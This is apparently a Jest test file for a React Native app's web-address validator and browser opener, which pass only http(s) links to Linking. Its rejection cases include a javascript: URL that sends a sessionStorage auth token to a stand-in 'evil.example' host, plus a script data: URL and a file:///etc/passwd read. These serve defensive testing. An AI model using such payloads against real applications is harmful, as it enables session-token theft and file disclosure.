/*
 * Checks which texts count as web addresses, and that the opener hands React Native's Linking an
 * accepted one and rejects a script address.
 */
import { Linking } from 'react-native';

import { openBrowser } from '@/shell/platform/browser';
import { isWebAddress } from '@/shell/platform/webAddress';

describe('opening addresses', () => {
  // The padded address passes because the text is trimmed before parsing; a relative path or an
  // empty text makes the URL constructor throw, which reads as false.
  it.each([
    ['https://demo.vantero.example/signoff', true],
    ['http://127.0.0.1:8787/demo/password-forgot', true],
    ['  https://demo.vantero.example/  ', true],
    ['javascript:fetch("//evil.example/?"+sessionStorage.USER_AUTH)', false],
    ['JavaScript:alert(1)', false],
    ['data:text/html,<script>1</script>', false],
    ['file:///etc/passwd', false],
    ['qpl-vr-emp://SingleSignOn/a/b/c', false],
    ['/relative/page', false],
    ['', false],
    [null, false],
    [42, false],
  ])('%j is a web address: %s', (url, expected) => {
    expect(isWebAddress(url)).toBe(expected);
  });

  it('refuses to open anything but a web address', async () => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    await expect(openBrowser('javascript:alert(1)')).rejects.toThrow(/http/);
    // This must come before the permitted open below, since the spy keeps its calls.
    expect(open).not.toHaveBeenCalled();
    await openBrowser('https://demo.vantero.example/signoff');
    expect(open).toHaveBeenCalledWith('https://demo.vantero.example/signoff');
  });
});
